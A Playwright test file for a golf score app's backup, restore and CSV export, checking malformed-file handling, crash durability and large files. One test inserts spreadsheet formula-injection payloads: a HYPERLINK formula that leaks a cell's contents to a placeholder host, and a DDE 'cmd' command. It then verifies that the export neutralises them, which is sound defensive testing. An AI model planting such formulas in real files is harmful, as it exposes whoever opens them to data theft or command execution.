import { test, expect } from './fixtures';
import type { Dialogs } from './fixtures';
import type { Page } from '@playwright/test';
import { readFileSync, statSync } from 'node:fs';
import { Profile } from './profile';
import { ScoresScreen } from './scoresScreen';
import { fill, holeTexts, total, totalButton } from './sheetPage';
import { firstContext, startRawBrowser } from './rawBrowser';
import { runOnScoreLog } from '../../tools/scoreLogDirect';
import { statements } from '../../src/savedscores/shared/statements';
import { storeRoundStatements } from '../../src/savedscores/client/roundStatements';
import { cardRound } from '../../tools/roundsFixture';

const plainSql = (sql: string) => ({ sql, args: [] });

/**
 * These two lists give 27 hole pars. The first test expects 29 stored entries, because totals are
 * kept as well: the nine-hole one is 32, the sum of pars9.
 */
const pars18 = ['3', '4', '5', '3', '4', '4', '3', '5', '4', '3', '4', '5', '3', '4', '4', '3', '5', '4'];
const pars9 = ['3', '4', '3', '5', '3', '4', '3', '3', '4'];
/**
 * Chosen to strain the formats: a comma and double quotes for the CSV, angle brackets for the
 * list's HTML, an entirely empty entry, and characters outside ASCII, one of them outside the
 * 16-bit range.
 */
const entries: [string, string][] = [
  ['Pine Hill, "6/2"', 'Ann 72, <Bob> 75'],
  ['', ''],
  ['Ünïcode € & co', '😀 54'],
];
/**
 * The list shows location and score joined by a no-break space, so a plain space here would not
 * match.
 */
const shown = entries.map(([l, s]) => `${l}\u00a0${s}`);

/**
 * Filling the fields is not enough: the pars are kept when the par column is totalled. Waiting for
 * a total that is not empty makes sure the tap was handled before the caller moves to another
 * page.
 */
async function totalPars(page: Page, doc: string, pars: readonly string[]) {
  await page.goto(doc);
  await fill(page, 0, pars);
  await totalButton(page, 0).click();
  await expect(total(page, 0)).not.toHaveValue('');
}

async function openScores(page: Page, dialogs: Dialogs): Promise<ScoresScreen> {
  await page.goto('savedscores/storage.html');
  return new ScoresScreen(page, dialogs);
}

/** Every par entry the origin keeps, as stored. */
function storedPars(page: Page): Promise<[string, string][]> {
  // Sorted by key, because localStorage promises no order and the results of two profiles are
  // compared directly.
  return page.evaluate(() =>
    Object.entries<string>(localStorage)
      .filter(([key]) => key.startsWith('par:'))
      .sort(([a], [b]) => (a < b ? -1 : 1)),
  );
}

/**
 * Today's date in local time, as the backup's file name uses it; toISOString() would give the UTC
 * day, which differs for some hours in most time zones. getMonth() counts from 0, so March is 2
 * and comes out as 03.
 */
function localDay(): string {
  const d = new Date();
  return `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')}`;
}

/** A small backup file, written out as a person could read it. */
function backupFile(name: string, text: string) {
  return { name, mimeType: 'application/json', buffer: Buffer.from(text) };
}
/**
 * The bad-file test makes its variants by replacing exact pieces of this text, such as "version":1
 * or "name":"Y2". Changing the spacing or the key names would leave replace() without a match, and
 * the supposedly bad file would be a good one. The ids 7 and 9 are deliberately not those a new
 * list would give.
 */
const smallBackup =
  '{"format":"holvane-backup","version":1,"made":"2026-12-20T10:00:00.000Z",' +
  '"scores":[{"id":7,"location":"Lakeside 12/20","score":"61"},{"id":9,"location":"Ridge","score":"Cy 58, Di 60"}],' +
  '"pars":[{"folder":"scores/9","name":"Y1","text":"3","expires":"2099-01-01T00:00:00.000Z"},{"folder":"scores/9","name":"Y2","text":"4","expires":"2099-01-01T00:00:00.000Z"}]}';

test('a backup made in one browser profile restores every entry and par in a fresh one', async ({ profile, dialogs, baseURL }) => {
  test.slow();
  const page = await profile.newPage(dialogs);
  await totalPars(page, 'scores/18/18two3.html', pars18);
  await totalPars(page, 'scores/9/9one.html', pars9);
  const scores = await openScores(page, dialogs);
  await scores.tap('Create List', 'Table created');
  for (const [location, score] of entries) await scores.add(location, score);

  const download = await scores.backUp();
  const name = `scores-${localDay()}`;
  expect(download.suggestedFilename()).toBe(`${name}.json`);
  await expect(scores.status()).toHaveText(`Backed up 3 score entries and 29 pars to ${name}.json.`);
  const file = await download.path();
  const backup = JSON.parse(readFileSync(file, 'utf8')) as {
    format: string;
    version: number;
    scores: unknown[];
    pars: { folder: string; name: string; text: string }[];
  };
  expect([backup.format, backup.version]).toEqual(['holvane-backup', 2]);
  expect(backup.scores).toEqual(entries.map(([location, score], i) => ({ id: i + 1, location, score })));
  expect(backup.pars.find((p) => p.name === 'total')).toMatchObject({ folder: 'scores/9', text: '32' });

  // The spreadsheet copy beside it.
  const csvLink = page.getByRole('link', { name: `${name}.csv` });
  const csvDownload = page.waitForEvent('download');
  await csvLink.click();
  const csv = readFileSync(await (await csvDownload).path(), 'utf8');
  expect(csv).toBe('\uFEFFlocation,score\r\n"Pine Hill, ""6/2""","Ann 72, <Bob> 75"\r\n,\r\nÜnïcode € & co,😀 54\r\n');
  const before = await storedPars(page);
  expect(before).toHaveLength(29);

  const fresh = new Profile(baseURL ?? '');
  try {
    const freshDialogs: Dialogs = { messages: [], answers: [] };
    const other = await openScores(await fresh.newPage(freshDialogs), freshDialogs);
    await other.restore(file);
    await expect(other.status()).toHaveText('Restored 3 score entries and 29 pars.');
    expect(await other.entries()).toEqual(shown);
    expect(await storedPars(other.page)).toEqual(before);
    await other.page.goto('scores/18/18two3.html');
    expect(await holeTexts(other.page, 0)).toEqual(pars18);
    await other.page.goto('scores/9/9one.html');
    await expect(total(other.page, 0)).toHaveValue('32');
    expect(freshDialogs.messages).toEqual([]);
    expect(fresh.errors).toEqual([]);
  } finally {
    await fresh.dispose();
  }
});

test('a device that can share files gets the backup through the share sheet', async ({ page, dialogs }) => {
  // Puts a share sheet in place before the page's script looks for one. The file's text is kept as
  // a promise and awaited later, because share() itself has to return at once.
  await page.addInitScript(() => {
    const w = window as unknown as { shared: { name: string; type: string; text: Promise<string> }[] };
    w.shared = [];
    Object.assign(navigator, {
      canShare: (data: ShareData) => Boolean(data.files?.length),
      share: (data: ShareData) => {
        for (const f of data.files ?? []) w.shared.push({ name: f.name, type: f.type, text: f.text() });
        return Promise.resolve();
      },
    });
  });
  const scores = await openScores(page, dialogs);
  await scores.restore(backupFile('old.json', smallBackup));
  await expect(scores.status()).toHaveText('Restored 2 score entries and 2 pars.');
  // Counts downloads from here on, to show at the end that sharing replaced the download and did
  // not merely come on top of it.
  let downloads = 0;
  page.on('download', () => downloads++);
  await scores.tap('Back Up');
  await expect(scores.status()).toHaveText(/^Backed up 2 score entries and 2 pars to scores-\d{4}-\d\d-\d\d\.json\.$/);
  await expect.poll(() => page.evaluate(() => (window as unknown as { shared: unknown[] }).shared.length)).toBe(1);
  const shared = await page.evaluate(async () => {
    const [file] = (window as unknown as { shared: { name: string; type: string; text: Promise<string> }[] }).shared;
    return file
      ? { name: file.name, type: file.type, backup: JSON.parse(await file.text) as { scores: { location: string }[] } }
      : undefined;
  });
  expect(shared?.name).toBe(`scores-${localDay()}.json`);
  expect(shared?.type).toBe('application/json');
  expect(shared?.backup.scores.map((s) => s.location)).toEqual(['Lakeside 12/20', 'Ridge']);
  expect(downloads).toBe(0);
});

test('a bad file gets one message naming what is wrong and changes nothing', async ({ page, dialogs }) => {
  test.slow();
  await totalPars(page, 'scores/9/9two.html', pars9);
  const scores = await openScores(page, dialogs);
  await scores.tap('Create List', 'Table created');
  await scores.add('Kept', '50');
  const parsBefore = await storedPars(page);
  const whole = smallBackup;
  const cases: [string, string | Buffer, string][] = [
    ['scores.csv', 'location,score\r\nKept,50\r\n', 'This file is not a score backup.'],
    ['other.json', '{"name":"something else"}', 'This file is not a score backup.'],
    ['next.json', whole.replace('"version":1', '"version":3'), 'This backup is of version 3, which this app cannot read.'],
    ['cut.json', whole.slice(0, 180), 'This backup is cut short: the file ends before its last record.'],
    ['bad-score.json', whole.replace('"score":"61"', '"score":61'), 'This backup has a bad record: score entry 1 has no score text.'],
    ['bad-par.json', whole.replace('"name":"Y2"', '"name":"Y 2"'), 'This backup has a bad record: par entry 2 has no valid name.'],
  ];
  for (const [name, content, message] of cases) {
    await scores.restore({ name, mimeType: 'application/json', buffer: Buffer.from(content) }, message);
  }
  expect(dialogs.messages.slice(2)).toEqual(cases.map(([, , message]) => message));
  await expect(scores.status()).toHaveText('');
  expect(await scores.entries()).toEqual(['Kept\u00a050']);
  expect(await storedPars(page)).toEqual(parsBefore);
});

test('the same file restored twice adds its entries again only when the user confirms', async ({ page, dialogs }) => {
  const scores = await openScores(page, dialogs);
  const file = backupFile('scores-2026-12-20.json', smallBackup);
  await scores.restore(file);
  await expect(scores.status()).toHaveText('Restored 2 score entries and 2 pars.');
  const once = ['Lakeside 12/20\u00a061', 'Ridge\u00a0Cy 58, Di 60'];
  expect(await scores.entries()).toEqual(once);

  const question = "This backup's 2 score entries are already in the list. Add them again?";
  // The answer is queued before the restore, because the question opens while the restore is
  // running.
  dialogs.answers.push(false);
  await scores.restore(file, question);
  expect(await scores.entries()).toEqual(once);
  // An entry between the two restores shows two things: the file's entries are still recognised
  // when they are no longer the last ones, and the confirmed copies go to the end of the list.
  await scores.add('Between', '1');
  dialogs.answers.push(true);
  await scores.restore(file, question);
  // The pars are kept already, with the same expiry: none is written again.
  await expect(scores.status()).toHaveText('Restored 2 score entries and 0 pars.');
  expect(await scores.entries()).toEqual([...once, 'Between\u00a01', ...once]);
  await page.goto('scores/9/9two.html');
  // The file's Y1 and Y2 are the first two holes of this sheet; the third hole was not in the file
  // and stays empty.
  expect((await holeTexts(page, 0)).slice(0, 3)).toEqual(['3', '4', '']);
});

test('a par kept on the device that is newer than the backup stays', async ({ page, dialogs }) => {
  await page.goto('scores/9/9two.html');
  await fill(page, 0, ['5']);
  await totalButton(page, 0).click();
  await expect(total(page, 0)).toHaveValue(' 5');
  const scores = await openScores(page, dialogs);
  // Y1 here was written today, later than the backup's; W1 is not kept here at all. The backup's
  // pars were written 330 days ago, so they expire in a month whatever today is.
  const expires = new Date(Date.now() + 30 * 864e5).toISOString();
  const older =
    '{"format":"holvane-backup","version":1,"made":"2026-01-06T10:00:00.000Z","scores":[],"pars":[' +
    `{"folder":"scores/9","name":"Y1","text":"3","expires":"${expires}"},` +
    `{"folder":"scores/9","name":"W1","text":"4","expires":"${expires}"}]}`;
  await scores.restore(backupFile('older.json', older));
  await expect(scores.status()).toHaveText('Restored 0 score entries and 1 par.');
  await page.goto('scores/9/9two.html');
  expect((await holeTexts(page, 0)).slice(0, 2)).toEqual(['5', '']);
  await page.goto('scores/9/9four.html');
  expect((await holeTexts(page, 0)).slice(0, 2)).toEqual(['4', '']);
});

test('what a restore confirms survives the browser killed right after', async ({ baseURL }) => {
  test.slow();
  const profile = new Profile(baseURL ?? '');
  try {
    let raw = await startRawBrowser(profile.dir);
    let page = await firstContext(raw).newPage();
    // This page comes from a browser started by the test itself, so no fixture answers its
    // dialogs. The catch covers an accept that fails because the browser is already gone.
    page.on('dialog', (dialog) => void dialog.accept().catch(() => {}));
    await page.goto(new URL('savedscores/storage.html', baseURL).href);
    // The file is picked straight into the picker that "Restore" opens.
    await page.locator('#restore-file').setInputFiles(backupFile('scores.json', smallBackup));
    await expect(page.getByRole('status')).toHaveText('Restored 2 score entries and 2 pars.');
    // Killed as soon as the status line confirms the restore, with no orderly close that could
    // finish pending writes.
    raw.kill();

    raw = await startRawBrowser(profile.dir);
    page = await firstContext(raw).newPage();
    await page.goto(new URL('scores/9/9two.html', baseURL).href);
    // The sheet's script fills in the stored pars, so reading the fields before this mark could
    // find them still empty.
    await expect(page.locator('html')).toHaveAttribute('data-pars-loaded', 'true');
    const kept = (await holeTexts(page, 0)).slice(0, 3);
    await page.goto(new URL('index.html', baseURL).href);
    // Reads the table directly instead of through the list. The location is in the column lname
    // and the score in fname.
    const outcome = await runOnScoreLog(page, [{ sql: 'SELECT lname, fname FROM customers ORDER BY id', args: [] }]);
    // The results are gathered first and the browser killed before they are checked, so a failed
    // comparison here does not leave it running.
    raw.kill();
    expect(outcome.rows[0]).toEqual([
      { lname: 'Lakeside 12/20', fname: '61' },
      { lname: 'Ridge', fname: 'Cy 58, Di 60' },
    ]);
    expect(kept).toEqual(['3', '4', '']);
  } finally {
    await profile.dispose();
  }
});

test('a backup over 5 MB, as Back Up writes it, restores whole in a fresh browser', async ({ profile, dialogs, page }) => {
  test.slow();
  // 12,000 entries of about 450 characters: a file beyond the size restores were once refused at.
  const count = 12_000;
  const long = (i: number) => `Course ${i} `.padEnd(300, 'ä·') + ` ${'x'.repeat(i % 7)}`;
  const setup = await profile.newPage(dialogs);
  await setup.goto('index.html');
  const seeded = await runOnScoreLog(setup, [
    { sql: statements.create, args: [] },
    ...Array.from({ length: count }, (_, i) => ({ sql: statements.insert, args: [long(i), `Ann ${i % 90}, `.padEnd(150, 'b')] })),
  ]);
  expect(seeded.failure).toBeUndefined();
  const scores = await openScores(setup, dialogs);
  const download = await scores.backUp();
  await expect(scores.status()).toHaveText(/^Backed up 12000 score entries and 0 pars to scores-/, { timeout: 60_000 });
  const file = await download.path();
  expect(statSync(file).size).toBeGreaterThan(5 * 1024 * 1024);

  const other = await openScores(page, dialogs);
  await other.restore(file);
  // Its time grows with the file: the wait is for the outcome, however long the machine takes.
  await expect(other.status()).toHaveText('Restored 12000 score entries and 0 pars.', { timeout: 180_000 });
  const sums = 'SELECT count(*) AS n, sum(length(lname)) AS l, sum(length(fname)) AS f, min(lname) AS first FROM customers';
  await page.goto('index.html');
  await setup.goto('index.html');
  const [restored, original] = await Promise.all([runOnScoreLog(page, [plainSql(sums)]), runOnScoreLog(setup, [plainSql(sums)])]);
  expect(restored.rows[0]).toEqual(original.rows[0]);
  expect(restored.rows[0]?.[0]?.n).toBe(count);
  expect(dialogs.messages).toEqual([]);
});

test('the spreadsheet copy keeps every cell a text and is UTF-8 with a byte order mark', async ({ page, dialogs }) => {
  const scores = await openScores(page, dialogs);
  await scores.tap('Create List', 'Table created');
  const cells: [string, string][] = [
    ['=HYPERLINK("http://x.example/?"&A1,"Click me")', '=1+1'],
    ["=cmd|' /C calc'!A0", '+72'],
    ['-3 Pärnu Järve', '@SUM(A1:A2)'],
    ['\tTabbed', 'Pärnu Järve'],
  ];
  for (const [location, score] of cells) await scores.add(location, score);
  await scores.backUp();
  const csvDownload = page.waitForEvent('download');
  await page.locator('#backup-csv').click();
  const bytes = readFileSync(await (await csvDownload).path());
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  expect(bytes.subarray(3).toString('utf8')).toBe(
    'location,score\r\n' +
      `"'=HYPERLINK(""http://x.example/?""&A1,""Click me"")",'=1+1\r\n` +
      "'=cmd|' /C calc'!A0,'+72\r\n" +
      "'-3 Pärnu Järve,'@SUM(A1:A2)\r\n" +
      "'\tTabbed,Pärnu Järve\r\n",
  );
});

test('an expired par in a backup is skipped and said so, never counted as restored', async ({ page, dialogs }) => {
  const scores = await openScores(page, dialogs);
  const withExpired =
    '{"format":"holvane-backup","version":1,"made":"2025-01-06T10:00:00.000Z","scores":[],"pars":[' +
    '{"folder":"scores/9","name":"Y1","text":"3","expires":"2099-01-01T10:00:00.000Z"},' +
    '{"folder":"scores/9","name":"Y2","text":"4","expires":"2025-12-31T10:00:00.000Z"}]}';
  await scores.restore(backupFile('expired.json', withExpired));
  await expect(scores.status()).toHaveText('Restored 0 score entries and 1 par. Skipped 1 expired par.');
  expect((await storedPars(page)).map(([key]) => key)).toEqual(['par:scores/9:Y1']);
  await page.goto('scores/9/9two.html');
  expect((await holeTexts(page, 0)).slice(0, 2)).toEqual(['3', '']);
  expect(dialogs.messages).toEqual([]);
});

test('Back Up leaves out kept records a restore would refuse, so that its file always restores', async ({ page, dialogs }) => {
  await page.goto('index.html');
  await page.evaluate(() => {
    const expires = new Date(Date.now() + 300 * 864e5).toUTCString();
    localStorage.setItem('par:scores/9:Y1', `Y1=3; expires=${expires}`);
    // Written by hand or by a build long gone: no expiry, another folder, a name no scorecard writes.
    localStorage.setItem('par:scores/9:Y2', 'Y2=4');
    localStorage.setItem('par:scores/nojs:Q1', `Q1=5; expires=${expires}`);
    localStorage.setItem('par:scores/9:Y 3', `Y 3=6; expires=${expires}`);
  });
  // Rounds an earlier build kept without the limits of the format: a finish at the last date there is, a course too long.
  const nine = '3,3,3,3,3,3,3,3,3';
  const kept = (token: string, course: string, finishedAt: number) =>
    storeRoundStatements({
      token,
      card: 'scores/9/9one',
      startedAt: Date.UTC(2026, 11, 20),
      finishedAt,
      round: cardRound(course, nine, [['Ann', nine]]),
    });
  const seeded = await runOnScoreLog(page, [
    ...kept('ok', 'Pine Hill', Date.UTC(2026, 11, 20, 1)),
    ...kept('late', 'Late', 8.64e15),
    ...kept('long', 'C'.repeat(201), Date.UTC(2026, 11, 20, 2)),
  ]);
  expect(seeded.failure).toBeUndefined();
  const scores = await openScores(page, dialogs);
  const download = await scores.backUp();
  await expect(scores.status()).toHaveText(/^Backed up 0 score entries, 1 round and 1 par to /);
  const file = await download.path();
  await page.evaluate(() => localStorage.clear());
  await scores.restore(file);
  await expect(scores.status()).toHaveText('Restored 0 score entries and 1 par. 1 round was kept already.');
  expect(dialogs.messages).toEqual([]);
});

test('a crafted file a round of which breaks the format is refused with the line of the field, and changes nothing', async ({
  page,
  dialogs,
}) => {
  test.slow();
  const nine = (text: string) => text.split(',');
  const round = (token: string, course: string, finishedAt: string) => ({
    token,
    card: 'scores/9/9two',
    startedAt: '2026-12-20T09:00:00.000Z',
    finishedAt,
    course,
    pars: nine('3,4,3,5,3,4,3,3,4'),
    players: [
      { name: 'Ann', holes: nine('3,4,3,5,3,4,3,3,4') },
      { name: 'Bob', holes: nine('4,4,4,5,3,5,3,3,4') },
    ],
  });
  /** A version 2 file laid out one field a line, as a person could write one, its last round changed. */
  const laidOut = (rounds: ReturnType<typeof round>[], change: (r: ReturnType<typeof round>) => void = () => {}) => {
    const copy = structuredClone(rounds);
    change(copy[copy.length - 1] as ReturnType<typeof round>);
    const pars = [{ folder: 'scores/9', name: 'Y1', text: '5', expires: '2099-01-01T00:00:00.000Z' }];
    const scores = [{ id: 1, location: 'From the file', score: '61' }];
    return JSON.stringify({ format: 'holvane-backup', version: 2, made: '2026-12-20T12:00:00.000Z', scores, pars, rounds: copy }, null, 2);
  };
  const lineOf = (text: string, marker: string, nth = 1) => {
    let seen = 0;
    return text.split('\n').findIndex((line) => line.includes(marker) && ++seen === nth) + 1;
  };

  const scores = await openScores(page, dialogs);
  await scores.restore(
    backupFile(
      'kept.json',
      laidOut([round('k1', 'Kept One', '2026-12-20T10:00:00.000Z'), round('k2', 'Kept Two', '2026-12-20T11:00:00.000Z')]),
    ),
  );
  await expect(scores.status()).toHaveText('Restored 1 score entry, 2 rounds and 1 par.');
  const before = { entries: await scores.entries(), pars: await storedPars(page) };

  const three = [
    round('a1', 'Pine Hill', '2026-12-21T10:00:00.000Z'),
    round('a2', 'Oak Vale', '2026-12-21T11:00:00.000Z'),
    round('a3', 'Elm Park', '2026-12-21T12:00:00.000Z'),
  ];
  const latest = new Date();
  latest.setUTCFullYear(latest.getUTCFullYear() + 10);
  const range = `2000-01-01 to ${latest.toISOString().slice(0, 10)}`;
  const bad = (line: number, why: string) => `This backup has a bad record: round 3 on line ${line} ${why}.`;
  const cases: [string, (r: ReturnType<typeof round>) => void, string, number, (line: number) => string][] = [
    [
      'twice.json',
      (r) => (r.token = 'a1'),
      '"token": "a1"',
      2,
      (line) => `Line ${line}: this round's token was already used in this file.`,
    ],
    [
      'future.json',
      (r) => (r.finishedAt = '+275760-09-13T00:00:00.000Z'),
      '+275760',
      1,
      (line) => bad(line, `has its finishedAt outside ${range}`),
    ],
    [
      'past.json',
      (r) => (r.startedAt = '1999-12-31T08:00:00.000Z'),
      '1999-12-31',
      1,
      (line) => bad(line, `has its startedAt outside ${range}`),
    ],
    ['course.json', (r) => (r.course = 'C'.repeat(200_000)), 'CCCC', 1, (line) => bad(line, 'has its course longer than 200 characters')],
    [
      'name.json',
      (r) => ((r.players[1] as { name: string }).name = 'N'.repeat(201)),
      'NNNN',
      1,
      (line) => bad(line, "has player 2's name longer than 200 characters"),
    ],
    [
      'hole.json',
      (r) => ((r.players[0] as { holes: string[] }).holes[6] = '7'.repeat(50_000)),
      '7777',
      1,
      (line) => bad(line, "has player 1's hole 7 longer than 20 characters"),
    ],
  ];
  const expected: string[] = [];
  for (const [name, change, marker, nth, problem] of cases) {
    const text = laidOut(three, change);
    const line = lineOf(text, marker, nth);
    // Past the first rounds, which are well-formed and would otherwise be kept.
    expect(line).toBeGreaterThan(70);
    expected.push(problem(line));
    await scores.restore(backupFile(name, text), problem(line));
  }
  expect(dialogs.messages).toEqual(expected);
  await expect(scores.status()).toHaveText('Restored 1 score entry, 2 rounds and 1 par.');
  expect(await scores.entries()).toEqual(before.entries);
  expect(await storedPars(page)).toEqual(before.pars);
  await page.goto('index.html');
  const kept = await runOnScoreLog(page, [plainSql('SELECT token, course FROM rounds ORDER BY id')]);
  expect(kept.rows[0]).toEqual([
    { token: 'k1', course: 'Kept One' },
    { token: 'k2', course: 'Kept Two' },
  ]);
});
